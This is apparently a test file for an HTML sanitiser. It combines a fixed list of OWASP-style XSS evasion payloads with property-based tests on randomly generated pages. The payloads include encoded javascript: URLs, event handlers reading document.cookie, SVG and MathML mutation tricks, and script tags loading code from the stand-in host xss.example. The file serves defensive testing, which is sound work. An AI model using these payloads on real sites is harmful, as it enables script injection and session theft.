/*
 * Checks the HTML sanitiser from two sides: nothing that can act may remain, and no readable text
 * may be lost. Fixed payloads and exact samples come first, then pages generated at random from
 * lists of tags, attributes, values and texts. activeParts() judges the output by parsing it again
 * and comparing it with its own lists of what is allowed, and readable() reduces a page to its
 * visible characters for comparison. Output is also sanitised a second time, because a new parse
 * can build a different tree from the same markup.
 */
import fc from 'fast-check';
import { sanitizeHtml } from './sanitize_html';

// Filter-evasion payloads in the manner of the OWASP cheat sheet: script in every
// disguise, event attributes, script addresses (encoded, split, mixed case), styles,
// frames, objects, forms, SVG and MathML tricks, clobbering names.
const PAYLOADS = [
  `<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>`,
  `<IMG SRC="javascript:alert('XSS');">`,
  `<IMG SRC=javascript:alert('XSS')>`,
  `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  `<a onmouseover="alert(document.cookie)">xxs link</a>`,
  `<a onmouseover=alert(document.cookie)>xxs link</a>`,
  `<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>`,
  `<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>`,
  `<IMG SRC=# onmouseover="alert('xxs')">`,
  `<IMG SRC= onmouseover="alert('xxs')">`,
  `<IMG onmouseover="alert('xxs')">`,
  `<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>`,
  `<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>`,
  `<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>`,
  `<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>`,
  `<IMG SRC="jav\tascript:alert('XSS');">`,
  `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
  `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`,
  `<IMG SRC="jav&#x0D;ascript:alert('XSS');">`,
  `<IMG SRC=" &#14;  javascript:alert('XSS');">`,
  `<SCRIPT/XSS SRC="http://xss.example/xss.js"></SCRIPT>`,
  `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=alert("XSS")>`,
  `<<SCRIPT>alert("XSS");//\\<</SCRIPT>`,
  `<SCRIPT SRC=http://xss.example/xss.js?< B >`,
  `<IMG SRC="\`<javascript:alert>\`('XSS')"`,
  `<iframe src=http://xss.example/scriptlet.html <`,
  `</TITLE><SCRIPT>alert("XSS");</SCRIPT>`,
  `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`,
  `<BODY BACKGROUND="javascript:alert('XSS')">`,
  `<IMG DYNSRC="javascript:alert('XSS')">`,
  `<IMG LOWSRC="javascript:alert('XSS')">`,
  `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`,
  `<svg/onload=alert('XSS')>`,
  `<BODY ONLOAD=alert('XSS')>`,
  `<BGSOUND SRC="javascript:alert('XSS');">`,
  `<BR SIZE="&{alert('XSS')}">`,
  `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
  `<STYLE>@import'http://xss.example/xss.css';</STYLE>`,
  `<META HTTP-EQUIV="Link" Content="<http://xss.example/xss.css>; REL=stylesheet">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">`,
  `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`,
  `<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>`,
  `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`,
  `<TABLE BACKGROUND="javascript:alert('XSS')">`,
  `<TABLE><TD BACKGROUND="javascript:alert('XSS')">`,
  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">`,
  `<DIV STYLE="width: expression(alert('XSS'));">`,
  `<STYLE>@im\\port'\\ja\\vasc\\ript:alert("XSS")';</STYLE>`,
  `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`,
  `<STYLE TYPE="text/javascript">alert('XSS');</STYLE>`,
  `<STYLE>.XSS{background-image:url("javascript:alert('XSS')");}</STYLE><A CLASS=XSS></A>`,
  `<BASE HREF="javascript:alert('XSS');//">`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxzY3JpcHQ+YWxlcnQoMSk8L3NjcmlwdD48L3N2Zz4=" type="image/svg+xml" AllowScriptAccess="always"></EMBED>`,
  `<XML ID="xss"><I><B><IMG SRC="javas<!-- -->cript:alert('XSS')"></B></I></XML><SPAN DATASRC="#xss" DATAFLD="B" DATAFORMATAS="HTML"></SPAN>`,
  `<SCRIPT SRC="http://xss.example/xss.jpg"></SCRIPT>`,
  `<!--#exec cmd="/bin/echo '<SCR'"--><!--#exec cmd="/bin/echo 'IPT SRC=http://xss.example/xss.js></SCRIPT>'"-->`,
  `<A HREF="http://66.102.7.147/">XSS</A>`,
  `<A HREF="javascript:document.location='http://www.example.com/'">XSS</A>`,
  `<a href="jav&#x09;ascript:alert(1)">x</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`,
  `<img src="data:image/png;base64,iVBORw0KGgo=">`,
  `<img src="vbscript:msgbox(1)">`,
  `<form action="javascript:alert(1)"><input type="submit"><button formaction="javascript:alert(2)">go</button></form>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>`,
  `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`,
  `<svg><style><img src=x onerror=alert(1)></style></svg>`,
  `<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>`,
  `<details open ontoggle=alert(1)>`,
  `<video><source onerror="alert(1)"></video>`,
  `<audio src=x onerror=alert(1)>`,
  `<a id="cookie" name="cookie">clobber</a><form name="getElementById"></form>`,
  `<img src="https://ok.example/p.png" srcset="javascript:alert(1) 1x">`,
  `<p style="position:fixed;inset:0">cover the screen</p>`,
  `<template><script>alert(1)</script></template>`,
  `<object data="javascript:alert(1)"></object><applet code="x"></applet>`,
  `<div data-bind="value: alert(1)" onclick="alert(1)">x</div>`,
  `<img src="/avatar.png?from=https://cdn.example/a.png">`,
];

/**
 * Written out here and not taken from the sanitiser, so a tag newly let through there fails these
 * tests until it is added here too. The generators below draw on the same set, so an added tag is
 * also tried in random pages.
 */
const ALLOWED_TAGS = new Set(
  'p br hr h1 h2 h3 h4 h5 h6 b strong i em u s small sub sup mark span div blockquote pre code ul ol li dl dt dd table thead tbody tfoot tr th td caption figure figcaption a img'.split(
    ' ',
  ),
);
/**
 * There is no href in this list: a link that kept any address, even an ordinary web one, is
 * reported.
 */
const ALLOWED_ATTRIBUTES = new Set(['src', 'alt', 'title', 'width', 'height', 'colspan', 'rowspan', 'dir']);

/** What an element keeps that could act: a forbidden tag, attribute or address. */
function activeParts(html: string): string[] {
  // Content parsed into a template belongs to an inert document: pictures are not loaded and
  // handlers do not run while it is examined.
  const holder = document.createElement('template');
  holder.innerHTML = html;
  const found: string[] = [];
  // Visits every element at any depth. The content of a nested template is not reached this way,
  // but the template itself is reported, as its tag is not allowed.
  for (const element of Array.from(holder.content.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase();
    // Findings are collected and not thrown at once, so a failing test lists everything that was
    // left over.
    if (!ALLOWED_TAGS.has(tag)) found.push('<' + tag + '>');
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      if (!ALLOWED_ATTRIBUTES.has(name)) found.push(`${tag}[${name}]`);
      // alt and title are text, whatever they say
      const address = !['alt', 'title'].includes(name);
      // Control characters and blanks are dropped before the scheme is tested, since browsers
      // ignore tabs and line breaks inside it: "java", a tab and "script:alert(1)" is read as
      // "javascript:alert(1)". The comparison with ' ' removes each character up to and including
      // the blank.
      if (
        address &&
        /^\s*(javascript|vbscript|data):/i.test([...attribute.value].filter((c) => c > ' ').join(''))
      ) {
        found.push(`${tag}[${name}=${attribute.value}]`);
      }
    }
    if (tag === 'img' && element.hasAttribute('src') && !/^https?:\/\//i.test(element.getAttribute('src')!)) {
      found.push('img with src ' + element.getAttribute('src'));
    }
  }
  return found;
}

describe('server page HTML', () => {
  // The number in a test's name counts from 1, so payload 3 is the third entry of the list.
  it.each(PAYLOADS.map((payload, index) => [index + 1, payload]))(
    'payload %i is removed or made inert',
    (_n, payload) => {
      const clean = sanitizeHtml(payload);
      // The second argument is the message shown on failure; it prints the sanitised markup beside
      // the list of findings.
      expect(activeParts(clean), clean).toEqual([]);
      // Sanitising what is left changes nothing more: no second-pass surprise.
      expect(sanitizeHtml(clean)).toBe(clean);
    },
  );

  it('keeps text, its formatting and pictures from web addresses; links keep their text only', () => {
    // The sample covers the borders of the rules: dir is kept, the link loses its address but not
    // its element or text, and a scheme in capitals still counts as a web address and is left as
    // written.
    const clean = sanitizeHtml(
      '<h2>Terms</h2><p dir="rtl">Be <b>fair</b>, <i>kind</i> &amp; <u>honest</u>.</p><ul><li>One</li></ul>' +
        '<p><a href="https://tricks.example/terms">full terms</a></p><img src="https://cdn.example/a.png" alt="A">' +
        '<img src="HTTP://cdn.example/b.png">',
    );
    expect(clean).toBe(
      '<h2>Terms</h2><p dir="rtl">Be <b>fair</b>, <i>kind</i> &amp; <u>honest</u>.</p><ul><li>One</li></ul>' +
        '<p><a>full terms</a></p><img src="https://cdn.example/a.png" alt="A">' +
        '<img src="HTTP://cdn.example/b.png">',
    );
  });

  it('text that looks like markup stays text', () => {
    // The escaped brackets must come back escaped. If they were returned as real ones, the next
    // use as HTML would turn this text into a script element.
    expect(sanitizeHtml('1 &lt;script&gt; 2')).toBe('1 &lt;script&gt; 2');
    expect(sanitizeHtml('')).toBe('');
  });
});

/**
 * Beside the allowed tags stand ones the HTML parser treats in special ways: style, xmp and
 * noembed take their content as raw text, plaintext swallows the rest of the page, svg and math
 * switch to other parsing rules, and tags such as html, head and frameset are dropped or merged in
 * many places.
 */
const TAGS = [
  ...ALLOWED_TAGS,
  'script', 'style', 'svg', 'math', 'mtext', 'iframe', 'form', 'input', 'button', 'label', 'select', 'option',
  'textarea', 'title', 'xmp', 'noscript', 'noembed', 'plaintext', 'template', 'video', 'audio', 'object',
  'font', 'center', 'section', 'article', 'details', 'summary', 'colgroup', 'col', 'html', 'head', 'body',
  'meta', 'link', 'base', 'frameset', 'frame',
]; // prettier-ignore
const ATTRIBUTE_NAMES = [
  ...ALLOWED_ATTRIBUTES,
  'href', 'onclick', 'onerror', 'style', 'class', 'id', 'name', 'srcset', 'data-x', 'aria-label', 'xlink:href', 'value',
]; // prettier-ignore
const VALUES = [
  'https://a.example/p.png', 'HTTP://b.example/x', '  https://c.example/q.png  ', '/rel.png', '#frag', 'x', '100',
  'rtl', ' padded ', '', 'javascript:alert(1)', 'java\tscript:alert(1)', 'vbscript:x', 'data:image/png;base64,AA',
  'mailto:a@b', 'tel:1', 'ftp://f', '</style>', '-->', 'a/>b', '<b>x</b>', '&amp;',
]; // prettier-ignore
const TEXTS = [
  'hello', ' ', '\n', '\t lead', 'é', '&nbsp;', '&amp;', '&lt;script&gt;', '<', '>', '1 < 2', 'x<y', '</p>',
  '<!-- c -->', '<![CDATA[x]]>', '<?pi x?>',
]; // prettier-ignore

const attributeArb = fc
  .tuple(fc.constantFrom(...ATTRIBUTE_NAMES), fc.constantFrom(...VALUES))
  .map(([name, value]) => ` ${name}="${value.replace(/"/g, '&quot;')}"`);
/**
 * Builds pages recursively: a node is a text or an element, and an element holds up to four nodes.
 * The small depth size keeps the nesting from growing without end. When closed is false the end
 * tag is omitted, so the parser has to repair the markup: p with dir="rtl" and the child 'hello'
 * then gives '<p dir="rtl">hello'.
 */
const { page } = fc.letrec<{ node: string; element: string; page: string }>((tie) => ({
  node: fc.oneof({ depthSize: 'small' }, fc.constantFrom(...TEXTS), tie('element')),
  element: fc
    .tuple(
      fc.constantFrom(...TAGS),
      fc.array(attributeArb, { maxLength: 3 }),
      fc.array(tie('node'), { maxLength: 4 }),
      fc.boolean(),
    )
    .map(
      ([tag, attributes, children, closed]) =>
        `<${tag}${attributes.join('')}>${children.join('')}${closed ? `</${tag}>` : ''}`,
    ),
  page: fc.array(tie('node'), { maxLength: 5 }).map((nodes) => nodes.join('')),
}));

/**
 * The characters a reader sees, white space aside, in order of their code: markup that
 * misplaces text in a table has it moved by every parse, and a blank with it.
 */
function readable(html: string): string {
  const holder = document.createElement('div');
  holder.innerHTML = html;
  // Sorting makes the result independent of where the parser puts the text, and white space is
  // removed first. '<p>b a</p>' and '<p>a</p>b' both give 'ab', while a lost or doubled character
  // still makes a difference.
  return [...(holder.textContent ?? '').replace(/\s+/g, '')].sort().join('');
}

/** Pages of the allowed tags alone: nothing in them goes but comments. */
const { page: textPage } = fc.letrec<{ node: string; element: string; page: string }>((tie) => ({
  node: fc.oneof({ depthSize: 'small' }, fc.constantFrom(...TEXTS), tie('element')),
  element: fc
    .tuple(fc.constantFrom(...ALLOWED_TAGS), fc.array(tie('node'), { maxLength: 4 }), fc.boolean())
    .map(([tag, children, closed]) => `<${tag}>${children.join('')}${closed ? `</${tag}>` : ''}`),
  page: fc.array(tie('node'), { maxLength: 5 }).map((nodes) => nodes.join('')),
}));

describe('generated pages', () => {
  it('of every tag, attribute and address: nothing that acts is left, nor after a second pass', () => {
    // The property is tried on 3000 generated pages. On a failure fast-check shrinks the page to a
    // smaller one that still fails and reports it with the seed to repeat the run.
    fc.assert(
      fc.property(page, (html) => {
        const clean = sanitizeHtml(html);
        expect(activeParts(clean), clean).toEqual([]);
        // The parser may nest the kept elements anew; nothing comes back, no text goes.
        const again = sanitizeHtml(clean);
        // The second pass gets the full check again, because elements that were harmless in one
        // nesting could be read differently after another parse.
        expect(activeParts(again), again).toEqual([]);
        // Only the characters are compared here, not the markup as for the fixed payloads: with
        // misplaced table content or unclosed tags, a further parse may rearrange elements that
        // were rightly kept.
        expect(readable(again)).toBe(readable(clean));
      }),
      { numRuns: 3000 },
    );
  });

  it('of text and its formatting: every word stays, comments and markup-like text beside them too', () => {
    // A fixed sample is needed for the comment itself: textContent leaves comments out, so the
    // generated comparison below would not notice one that stayed. It also pins that '&lt;3' next
    // to a comment is not mistaken for markup.
    expect(sanitizeHtml('<p>I &lt;3 this<!-- a comment --></p><p>1 &lt; 2</p>')).toBe(
      '<p>I &lt;3 this</p><p>1 &lt; 2</p>',
    );
    fc.assert(
      fc.property(textPage, (html) => {
        // The untouched page serves as its own reference. That works because these pages hold only
        // allowed tags; with script or style among them, their content would count as text in the
        // source and be missing from the result.
        expect(readable(sanitizeHtml(html))).toBe(readable(html));
      }),
      { numRuns: 3000 },
    );
  });
});
